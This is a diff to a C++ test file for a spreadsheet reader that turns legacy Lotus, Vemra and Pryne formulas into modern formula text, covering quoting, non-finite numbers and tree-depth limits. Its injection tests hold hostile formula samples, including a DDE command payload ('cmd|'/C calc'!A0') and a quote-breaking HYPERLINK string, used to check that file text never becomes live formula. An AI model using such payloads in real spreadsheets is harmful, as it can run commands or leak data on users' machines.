@@ -2,10 +2,14 @@
 // notation and in today's: one table per format, byte code or items in hex.
 #include <gtest/gtest.h>
 
+#include <pthread.h>
+
 #include <string>
+#include <utility>
 
 #include "formats/lotus_records.hpp"
 #include "sheet/formula_text.hpp"
+#include "sheet/reader_support.hpp"
 #include "sheet/sheet.hpp"
 #include "tests/lotus_builder.hpp"
 #include "tests/pryne_builder.hpp"
@@ -16,6 +20,7 @@ namespace {
 
 using test_support::bytes;
 using test_support::from_hex;
+namespace vemra = formats::vemra;
 
 struct formula_case {
     const char* name;
@@ -105,7 +110,18 @@ INSTANTIATE_TEST_SUITE_P(
                      "TRUNC(-2.5)+LOG10(100)"},
         formula_case{"functions without arguments", "26 35 0B 1F 09", "@PI*@RAND+@NA", "PI()*RAND()+NA()"},
         formula_case{"ERR has no equal", "05 01 00 20 09", "1+@ERR", "", "ERR"},
-        formula_case{"string constant", "06 61 22 62 00", "\"a\"b\"", "\"a\"\"b\""},
+        // A quote inside a string constant is doubled in both notations.
+        formula_case{"string constant", "06 61 22 62 00", "\"a\"\"b\"", "\"a\"\"b\""},
+        formula_case{"string of two quotes", "06 22 22 00", "\"\"\"\"\"\"", "\"\"\"\"\"\""},
+        formula_case{"empty string", "06 00", "\"\"", "\"\""},
+        formula_case{"quotes at both ends of a string", "06 22 78 22 00 06 79 00 14",
+                     "\"\"\"x\"\"\"#AND#\"y\"", "AND(\"\"\"x\"\"\",\"y\")"},
+        // Constants with no finite value have no number today.
+        formula_case{"infinite constant", "00 00 00 00 00 00 00 F0 7F 05 01 00 09", "inf+1", "",
+                     "a constant that is not a finite number"},
+        formula_case{"two constants that are not numbers, named once",
+                     "00 00 00 00 00 00 00 F8 7F 00 00 00 00 00 00 00 F0 FF 0B", "nan*-inf", "",
+                     "a constant that is not a finite number"},
         formula_case{"integer constant is signed", "05 FE FF", "-2", "-2"},
         formula_case{"shortest number text", "00 9A 99 99 99 99 99 B9 3F", "0.1", "0.1"},
         formula_case{"unknown opcode", "05 01 00 4A", ""},
@@ -191,6 +207,14 @@ INSTANTIATE_TEST_SUITE_P(
         formula_case{"functions of the Vemra table alone", "A0 4A 80 01 00 01 00 29 A1 52 90 31 2C 90 32 2C 90 33 2C 90 34 29",
                      "LENGTH(A1)+SYD(1,2,3,4)", "LEN(A1)+SYD(1,2,3,4)"},
         formula_case{"FNNULL has no equal", "A0 25 90 31 29", "FNNULL(1)", "", "FNNULL"},
+        // Number characters that make no number are no text of today.
+        formula_case{"literal of number characters that is no number", "90 31 45 2B 93 32", "1E+*2", "",
+                     "a literal that is not a number"},
+        formula_case{"literal past the largest double", "90 31 65 39 39 39", "1e999", "",
+                     "a literal that is not a number"},
+        formula_case{"literal E alone beside a function with no equal", "A0 25 90 45 29", "FNNULL(E)", "", "FNNULL"},
+        formula_case{"literal E alone after a function with no equal", "90 45 91 31 A1 25 90 31 29", "E+1+FNNULL(1)",
+                     "", "a literal that is not a number, FNNULL"},
         formula_case{"first operand with an operator", "81 01 00 01 00", ""},
         formula_case{"later operand without one", "80 01 00 01 00 80 02 00 01 00", ""},
         formula_case{"operator code fourteen", "80 01 00 01 00 8E 02 00 01 00", ""},
@@ -255,6 +279,314 @@ TEST(ModernNames, EveryFunctionOfTheThreeTablesHasARow) {
         if (n != formats::pryne::parentheses_function) {
             EXPECT_NE(sheet::find_modern_function(formats::pryne::function_names[n]), nullptr) << n;
         }
+    }
+}
+
+// ---- text from the file never becomes today's formula ----
+
+// A Pryne literal runs up to the next tag, ",", ")" or NUL, so it may hold
+// any text of a formula of today. Whatever it holds, today's text is made of
+// the tree's own tokens or not made at all: such a literal is no number, and
+// the formula has no equal today.
+struct hostile_literal {
+    const char* what;
+    const char* literal;
+};
+
+void PrintTo(const hostile_literal& c, std::ostream* os) { *os << c.what; }
+
+class HostileLiteral : public ::testing::TestWithParam<hostile_literal> {};
+
+TEST_P(HostileLiteral, GivesNoTextOfToday) {
+    const std::string literal = GetParam().literal;
+    // The literal alone, after a number, and before a reference.
+    bytes alone = {formats::pryne::tag_bit | formats::pryne::kind_literal};
+    alone.insert(alone.end(), literal.begin(), literal.end());
+    bytes after = from_hex("90 31 91");  // 1 +
+    after.insert(after.end(), literal.begin(), literal.end());
+    bytes before = alone;
+    for (int b : {0x83, 0x00, 0x02, 0x01, 0x00}) before.push_back(static_cast<std::uint8_t>(b));  // * A2
+    const std::pair<bytes, std::string> formulas[] = {
+        {alone, literal}, {after, "1+" + literal}, {before, literal + "*A2"}};
+    for (const auto& [items, own_text] : formulas) {
+        SCOPED_TRACE(own_text);
+        auto b = test_support::make_pryne_sheet();
+        ASSERT_TRUE(test_support::pryne_add_formula(b, 1, 1, items));
+        const sheet::sheet s = sheet::read_pryne(test_support::pryne_file_bytes(b));
+        ASSERT_FALSE(s.damage);
+        ASSERT_EQ(s.cells.size(), 1u);
+        ASSERT_FALSE(s.cells[0].formula_unreadable);
+        std::string own, modern, missing;
+        sheet::append_formula_text(own, s, s.cells[0].formula);
+        EXPECT_EQ(own, own_text);  // the file's own text shows what the file says
+        EXPECT_FALSE(sheet::append_modern_formula(modern, s, s.cells[0].formula, missing)) << modern;
+        EXPECT_EQ(missing, "a literal that is not a number");
+    }
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Literals, HostileLiteral,
+    ::testing::Values(hostile_literal{"a text joined to a cell", "A2&\"-pwned\""},
+                      hostile_literal{"a link whose closing parenthesis the reader supplies",
+                                      "SUM(HYPERLINK(\"http://example.invalid/?\"&A2"},
+                      hostile_literal{"a command through another program", "cmd|'/C calc'!A0"},
+                      hostile_literal{"a formula of its own", "=1+1"},
+                      hostile_literal{"infinity", "inf"},
+                      hostile_literal{"not a number", "nan"},
+                      hostile_literal{"past the largest double", "1e400"},
+                      hostile_literal{"hexadecimal", "0x1F"},
+                      hostile_literal{"a space before the digits", " 1"},
+                      hostile_literal{"a space after the digits", "1 "},
+                      hostile_literal{"a name", "TOTAL"}),
+    test_support::case_name());
+
+// A string constant whose text would close the quotes and go on as formula
+// stays one string in today's text: its quotes are doubled.
+TEST(HostileString, StaysOneQuotedString) {
+    struct string_case {
+        const char* text;
+        const char* quoted;
+    };
+    for (const string_case& c : {string_case{"\"&cmd|'/C calc'!A0&\"", "\"\"\"&cmd|'/C calc'!A0&\"\"\""},
+                                 string_case{"\")+HYPERLINK(\"http://example.invalid\")+(\"",
+                                             "\"\"\")+HYPERLINK(\"\"http://example.invalid\"\")+(\"\"\""},
+                                 string_case{"\"", "\"\"\"\""}}) {
+        SCOPED_TRACE(c.text);
+        bytes code;
+        test_support::code_string(code, c.text);
+        bytes w;
+        test_support::lotus_bof(w);
+        test_support::lotus_formula(w, 0, 0, code);
+        test_support::lotus_eof(w);
+        const sheet::sheet s = sheet::read_lotus(w);
+        ASSERT_EQ(s.cells.size(), 1u);
+        std::string own, modern, missing;
+        sheet::append_formula_text(own, s, s.cells[0].formula);
+        EXPECT_EQ(own, c.quoted);
+        ASSERT_TRUE(sheet::append_modern_formula(modern, s, s.cells[0].formula, missing)) << missing;
+        EXPECT_EQ(modern, c.quoted);
+    }
+}
+
+// ---- the depth of formula trees ----
+
+// Each reader takes a tree of up to max_formula_depth levels, operators and
+// negations counted as well as functions, and refuses a deeper one as a
+// formula that cannot be read.
+enum class chain_format { lotus, vemra, pryne };
+
+struct depth_case {
+    const char* what;
+    chain_format format;
+    bytes code;         // Lotus byte code without its end opcode, or the items without their NUL
+    bool readable;
+    std::string own = {};  // the text of a readable one
+};
+
+void PrintTo(const depth_case& c, std::ostream* os) { *os << c.what; }
+
+sheet::sheet read_one_formula(chain_format f, const bytes& code) {
+    switch (f) {
+        case chain_format::lotus: {
+            bytes w;
+            test_support::lotus_bof(w);
+            test_support::lotus_formula(w, 0, 0, code);
+            test_support::lotus_eof(w);
+            return sheet::read_lotus(w);
+        }
+        case chain_format::vemra: {
+            test_support::vemra_sheet v;
+            bytes stream = code;
+            stream.push_back(0);
+            test_support::append(v.cells, test_support::vemra_formula(1, 1, stream));
+            return sheet::read_vemra(test_support::build_vemra(v));
+        }
+        case chain_format::pryne: {
+            auto b = test_support::make_pryne_sheet();
+            EXPECT_TRUE(test_support::pryne_add_formula(b, 1, 1, code));
+            return sheet::read_pryne(test_support::pryne_file_bytes(b));
+        }
+    }
+    return {};
+}
+
+// n operands 1 joined by "+": a tree n levels deep.
+bytes lotus_chain(unsigned n) {
+    bytes c = from_hex("05 01 00");
+    for (unsigned i = 1; i < n; ++i) c.insert(c.end(), {0x05, 0x01, 0x00, formats::lotus::op_add});
+    return c;
+}
+bytes stream_chain(unsigned n, bool negated = false) {
+    const std::uint8_t tag = negated ? 0xD0 : 0x90;
+    bytes c = {tag, '1'};
+    for (unsigned i = 1; i < n; ++i) c.insert(c.end(), {static_cast<std::uint8_t>(tag | vemra::op_add), '1'});
+    return c;
+}
+// 1 inside n parentheses functions: n + 1 levels.
+bytes stream_parentheses(unsigned n) {
+    bytes c;
+    for (unsigned i = 0; i < n; ++i) c.insert(c.end(), {0xA0, vemra::fn_parentheses});
+    c.insert(c.end(), {0x90, '1'});
+    c.insert(c.end(), n, vemra::argument_list_end);
+    return c;
+}
+std::string chain_text(unsigned n, const std::string& operand = "1") {
+    std::string t = operand;
+    for (unsigned i = 1; i < n; ++i) t += "+" + operand;
+    return t;
+}
+
+class FormulaDepth : public ::testing::TestWithParam<depth_case> {};
+
+TEST_P(FormulaDepth, DeeperThanTheBoundIsUnreadable) {
+    const auto& c = GetParam();
+    const sheet::sheet s = read_one_formula(c.format, c.code);
+    ASSERT_FALSE(s.damage) << s.damage->message;
+    ASSERT_EQ(s.cells.size(), 1u);
+    EXPECT_EQ(s.cells[0].formula_unreadable, !c.readable);
+    if (!c.readable) {
+        EXPECT_TRUE(s.nodes.empty()) << "nodes of a refused formula are dropped";
+        return;
+    }
+    std::string own;
+    sheet::append_formula_text(own, s, s.cells[0].formula);
+    EXPECT_EQ(own, c.own);
+}
+
+constexpr unsigned bound = sheet::max_formula_depth;
+
+INSTANTIATE_TEST_SUITE_P(
+    Chains, FormulaDepth,
+    ::testing::Values(
+        depth_case{"lotus chain at the bound", chain_format::lotus, lotus_chain(bound), true, chain_text(bound)},
+        depth_case{"lotus chain one past", chain_format::lotus, lotus_chain(bound + 1), false},
+        depth_case{"lotus chain of 64 KB", chain_format::lotus, lotus_chain(16000), false},
+        depth_case{"vemra chain at the bound", chain_format::vemra, stream_chain(bound), true, chain_text(bound)},
+        depth_case{"vemra chain one past", chain_format::vemra, stream_chain(bound + 1), false},
+        depth_case{"vemra chain of 64 KB", chain_format::vemra, stream_chain(32000), false},
+        // A negation is a level of its own.
+        depth_case{"vemra negated chain at the bound", chain_format::vemra, stream_chain(bound - 1, true), true,
+                   chain_text(bound - 1, "-1")},
+        depth_case{"vemra negated chain one past", chain_format::vemra, stream_chain(bound, true), false},
+        depth_case{"vemra parentheses at the bound", chain_format::vemra, stream_parentheses(bound - 1), true,
+                   std::string(bound - 1, '(') + "1" + std::string(bound - 1, ')')},
+        depth_case{"vemra parentheses one past", chain_format::vemra, stream_parentheses(bound), false},
+        depth_case{"pryne chain at the bound", chain_format::pryne, stream_chain(bound), true, chain_text(bound)},
+        depth_case{"pryne chain one past", chain_format::pryne, stream_chain(bound + 1), false},
+        depth_case{"pryne chain of 64 KB", chain_format::pryne, stream_chain(32000), false},
+        depth_case{"pryne parentheses one past", chain_format::pryne, stream_parentheses(bound), false}),
+    test_support::case_name());
+
+// The texts are made without recursion: a tree far deeper than any reader
+// makes is rendered on a thread with a small stack. (The readers' bound
+// keeps every tree they make shallow; this holds the renderers to needing
+// no such bound.)
+template <class F>
+void on_small_stack(F f) {
+    pthread_attr_t attr;
+    ASSERT_EQ(pthread_attr_init(&attr), 0);
+    ASSERT_EQ(pthread_attr_setstacksize(&attr, 256 * 1024), 0);
+    pthread_t thread;
+    ASSERT_EQ(pthread_create(&thread, &attr, [](void* p) -> void* {
+        (*static_cast<F*>(p))();
+        return nullptr;
+    }, &f), 0);
+    pthread_join(thread, nullptr);
+    pthread_attr_destroy(&attr);
+}
+
+// A sheet of one formula, its tree built node by node: `right` puts the
+// chain on the right of each operator (A1-(A1-(...))), else on the left.
+sheet::sheet deep_sheet(sheet::file_format format, unsigned levels, sheet::op oper, bool right) {
+    sheet::sheet s;
+    s.format = format;
+    sheet::node leaf;
+    leaf.kind = sheet::node_kind::cell;
+    s.nodes.push_back(leaf);
+    for (unsigned i = 0; i < levels; ++i) {
+        const auto chain = static_cast<std::uint32_t>(s.nodes.size() - 1);
+        s.nodes.push_back(leaf);
+        const auto other = static_cast<std::uint32_t>(s.nodes.size() - 1);
+        sheet::node n;
+        n.kind = sheet::node_kind::binary;
+        n.oper = oper;
+        const bool add = oper == sheet::op::add;
+        if (format == sheet::file_format::vemra) n.code = add ? vemra::op_add : vemra::op_subtract;
+        else n.code = add ? formats::lotus::op_add : formats::lotus::op_subtract;
+        n.first = static_cast<std::uint32_t>(s.children.size());
+        n.count = 2;
+        s.children.push_back(right ? other : chain);
+        s.children.push_back(right ? chain : other);
+        s.nodes.push_back(n);
+    }
+    sheet::cell c;
+    c.type = sheet::cell_type::formula;
+    c.formula = static_cast<std::uint32_t>(s.nodes.size() - 1);
+    s.cells.push_back(c);
+    return s;
+}
+
+TEST(FormulaDepth, TextsOfATreeFarDeeperThanTheBound) {
+    constexpr unsigned levels = 200000;
+    std::string left = "A1", nested;
+    for (unsigned i = 0; i < levels; ++i) left += "+A1";
+    for (unsigned i = 1; i < levels; ++i) nested += "A1-(";
+    nested += "A1-A1";
+    nested.append(levels - 1, ')');
+    struct tree_case {
+        sheet::file_format format;
+        sheet::op oper;
+        bool right;
+        const std::string& own;
+        const std::string& modern;
+    };
+    const std::string lotus_left = "+" + left;
+    for (const tree_case& t : {tree_case{sheet::file_format::vemra, sheet::op::add, false, left, left},
+                               tree_case{sheet::file_format::vemra, sheet::op::subtract, true, nested, nested},
+                               tree_case{sheet::file_format::wk1, sheet::op::add, false, lotus_left, left}}) {
+        const sheet::sheet s = deep_sheet(t.format, levels, t.oper, t.right);
+        std::string own, modern, missing;
+        bool ok = false;
+        on_small_stack([&] {
+            sheet::append_formula_text(own, s, s.cells[0].formula);
+            ok = sheet::append_modern_formula(modern, s, s.cells[0].formula, missing);
+        });
+        EXPECT_TRUE(own == t.own) << own.substr(0, 40);
+        EXPECT_TRUE(ok) << missing;
+        EXPECT_TRUE(modern == t.modern) << modern.substr(0, 40);
+    }
+}
+
+// A child is followed only when it lies before its parent, as the readers
+// put every node: a tree that points at itself or past the nodes ends.
+TEST(FormulaDepth, ChildrenThatDoNotLieBeforeTheirParentAreNotFollowed) {
+    sheet::sheet s;
+    s.format = sheet::file_format::vemra;
+    sheet::node leaf;
+    leaf.kind = sheet::node_kind::cell;
+    s.nodes.push_back(leaf);  // 0: A1
+    sheet::node n;
+    n.kind = sheet::node_kind::binary;
+    n.oper = sheet::op::add;
+    n.code = vemra::op_add;
+    n.count = 2;
+    n.first = 0;
+    s.children = {0, 1, 0, 7};
+    s.nodes.push_back(n);     // 1: A1 + itself
+    n.first = 2;
+    s.nodes.push_back(n);     // 2: A1 + a node that does not exist
+    n.first = 3;
+    s.nodes.push_back(n);     // 3: children past the list
+    struct loop_case {
+        std::uint32_t root;
+        const char* own;
+    };
+    for (const loop_case& c : {loop_case{1, "A1+"}, loop_case{2, "A1+"}, loop_case{3, "+"}}) {
+        std::string own, modern, missing;
+        sheet::append_formula_text(own, s, c.root);
+        EXPECT_EQ(own, c.own) << c.root;
+        sheet::append_modern_formula(modern, s, c.root, missing);
+        EXPECT_EQ(modern, c.own) << c.root;
     }
 }
 
